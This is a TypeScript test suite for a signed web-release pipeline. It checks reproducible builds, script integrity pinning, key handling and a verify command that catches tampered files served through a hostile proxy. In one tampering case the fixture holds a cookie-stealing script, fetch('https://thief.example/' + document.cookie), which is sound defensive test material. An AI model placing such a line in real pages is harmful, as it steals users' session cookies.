// `npm run release` and `npm run verify` as a publisher and a user run them, with a key pair made here.
import { mkdtemp, readFile, readdir, rm, stat, writeFile } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join, relative } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { startHostileService } from '../../../e2e/hostileService';
import type { HostileService } from '../../../e2e/hostileService';
import { ROOT, releaseInto, runCommand, testKeys } from '../../../e2e/releases';
import type { CommandOutcome } from '../../../e2e/releases';
import { startTestServer } from '../../../server/testing/testServer';
import type { TestServer } from '../../../server/testing/testServer';
import { base64 } from '@scure/base';
import { isSignedBy, parseKey, publicKeyOf } from './releaseFile';

async function filesOf(folder: string): Promise<Map<string, Buffer>> {
  const entries = await readdir(folder, { recursive: true, withFileTypes: true });
  const files = new Map<string, Buffer>();
  for (const entry of entries.filter((item) => item.isFile())) {
    const path = join(entry.parentPath, entry.name);
    files.set(relative(folder, path), await readFile(path));
  }
  return files;
}

describe('a signed release and its check', () => {
  let work: string;
  let keys: Record<string, string>;
  let publicKey: Uint8Array;
  const out = (name: string): string => join(work, name);

  beforeAll(async () => {
    work = await mkdtemp(join(tmpdir(), 'varuve-release-test-'));
    ({ env: keys, publicKey } = await testKeys(work));
    await Promise.all([
      releaseInto(keys, '1.4.0', out('a1')),
      releaseInto(keys, '1.4.0', out('a2')),
      releaseInto(keys, '1.5.0', out('b')),
    ]);
  });
  afterAll(async () => {
    await rm(work, { recursive: true, force: true });
  });

  it('gives the same bytes twice, with release.json signed by the key', async () => {
    const [first, second] = await Promise.all([filesOf(out('a1')), filesOf(out('a2'))]);
    expect([...first.keys()].sort()).toEqual([...second.keys()].sort());
    for (const [path, bytes] of first)
      expect(bytes.equals(second.get(path) ?? Buffer.alloc(0)), path).toBe(true);
    expect(first.has('sw.js') && first.has('index.html') && first.has('manifest.webmanifest')).toBe(true);
    const release = first.get('release.json') ?? Buffer.alloc(0);
    const listed = JSON.parse(release.toString('utf8')) as { version: string; files: Record<string, string> };
    expect(listed.version).toBe('1.4.0');
    expect(Object.keys(listed.files).sort()).toEqual(
      [...first.keys()].filter((path) => !path.startsWith('release.json')).sort(),
    );
    const signature = first.get('release.json.sig')?.toString('utf8') ?? '';
    expect(isSignedBy(release, signature, publicKey)).toBe(true);
    const changed = Buffer.from(release);
    changed.writeUInt8(changed.readUInt8(changed.length - 3) ^ 1, changed.length - 3);
    expect(isSignedBy(changed, signature, publicKey)).toBe(false);
  });

  it('pins every script of the page, and the worker, by digest', async () => {
    const html = (await readFile(join(out('a1'), 'index.html'), 'utf8')).replace(/\n/g, ' ');
    const scripts = [...html.matchAll(/<(?:script|link rel="modulepreload")[^>]*>/g)].map(
      (match) => match[0],
    );
    expect(scripts.length).toBeGreaterThan(0);
    for (const tag of scripts) expect(tag).toMatch(/ integrity="sha384-[A-Za-z0-9+/]{64}" crossorigin/);
    expect(html).not.toMatch(/<script(?![^>]*\ssrc=)/);
  });

  it.each([
    [
      'a key file inside the repo',
      { VARUVE_RELEASE_KEY: join(ROOT, 'release/signing-key.pub') },
      'must not be kept in the repo',
    ],
    ['no key', { VARUVE_RELEASE_KEY: '' }, 'Set VARUVE_RELEASE_KEY'],
    [
      'a key that is not the public key’s',
      { VARUVE_RELEASE_PUBLIC_KEY: join(ROOT, 'release/signing-key.pub') },
      'is not the one of the release public key',
    ],
  ])('refuses to sign with %s', async (_case, env, message) => {
    const outcome = await runCommand('scripts/release/release.ts', ['--out', out('refused')], {
      ...keys,
      ...env,
    });
    expect(outcome.code).toBe(1);
    expect(outcome.out).toContain(message);
  });

  it('makes a key pair whose private half stays outside the repo, readable by its owner alone', async () => {
    const path = join(work, 'made.key');
    const made = await runCommand('scripts/release/newKey.ts', [path], {});
    expect(made.code, made.out).toBe(0);
    const seed = parseKey(await readFile(path, 'utf8'), 'made key');
    expect(made.out).toContain(`Public key: ${base64.encode(publicKeyOf(seed))}`);
    expect((await stat(path)).mode & 0o777).toBe(0o600);
    const again = await runCommand('scripts/release/newKey.ts', [path], {});
    expect(again).toMatchObject({ code: 1 });
    expect(again.out).toContain('cannot be written as a new file');
    const inside = await runCommand('scripts/release/newKey.ts', [join(ROOT, 'release/made.key')], {});
    expect(inside.out).toContain('must not be kept in the repo');
  });

  describe('verify', () => {
    let server: TestServer;
    let proxy: HostileService;

    beforeAll(async () => {
      server = await startTestServer({ distDir: out('a1') });
      proxy = await startHostileService(server.baseUrl);
    });
    afterAll(async () => {
      await proxy.close();
      await server.close();
    });

    const verify = (url: string, release?: string): Promise<CommandOutcome> =>
      runCommand(
        'scripts/release/verify.ts',
        release === undefined ? [url] : [url, '--release', release],
        keys,
      );

    it('exits 0 against the real service, with the release as a file or as the service’s own', async () => {
      const given = await verify(server.baseUrl, join(out('a1'), 'release.json'));
      expect(given, given.out).toMatchObject({ code: 0 });
      expect(given.out).toContain('Every file matches the signed release');
      expect((await verify(server.baseUrl)).code).toBe(0);
      expect((await verify(server.baseUrl, `${server.baseUrl}/release.json`)).code).toBe(0);
    });

    it('names the file and exits non-zero when the service sends anything else', async () => {
      const html = await readFile(join(out('a1'), 'index.html'), 'utf8');
      const script = /<script type="module" src="([^"]+)"/.exec(html)?.[1] ?? '';
      const original = await readFile(join(out('a1'), script));
      const added = Buffer.from(
        html.replace('</head>', '<script type="module" src="/assets/extra.js"></script></head>'),
      );
      const cases: [string, Record<string, Buffer>, string[], string?][] = [
        [
          'one byte of one script changed',
          { [script]: Buffer.from(original.map((byte, i) => (i === 100 ? byte ^ 1 : byte))) },
          [`differs: ${script}`],
        ],
        [
          'a script added to index.html',
          {
            '/': added,
            '/index.html': added,
            '/assets/extra.js': Buffer.from('fetch("https://thief.example/" + document.cookie);'),
          },
          ['differs: /\n', 'differs: /index.html', 'not in the release: /assets/extra.js'],
        ],
        [
          'an older signed release',
          {},
          ['differs: /sw.js', 'differs: /index.html'],
          join(out('b'), 'release.json'),
        ],
      ];
      for (const [name, changed, named, release] of cases) {
        proxy.override((request, response) => {
          const bytes = changed[request.url ?? ''];
          if (bytes === undefined) return false;
          response.writeHead(200, { 'content-type': 'text/javascript' }).end(bytes);
          return true;
        });
        const outcome = await verify(proxy.origin, release ?? join(out('a1'), 'release.json'));
        expect(outcome.code, name).toBe(1);
        for (const line of named) expect(outcome.out, name).toContain(line);
      }
      proxy.override(null);
    });

    it('refuses a release that the key did not sign, and says why', async () => {
      const copy = join(work, 'forged.json');
      const bytes = await readFile(join(out('a1'), 'release.json'));
      await writeFile(copy, bytes.toString('utf8').replace('1.4.0', '1.9.0'));
      await writeFile(`${copy}.sig`, await readFile(join(out('a1'), 'release.json.sig')));
      const outcome = await verify(server.baseUrl, copy);
      expect(outcome.code).toBe(2);
      expect(outcome.out).toContain('is not signed by the release key');
    });
  });
});
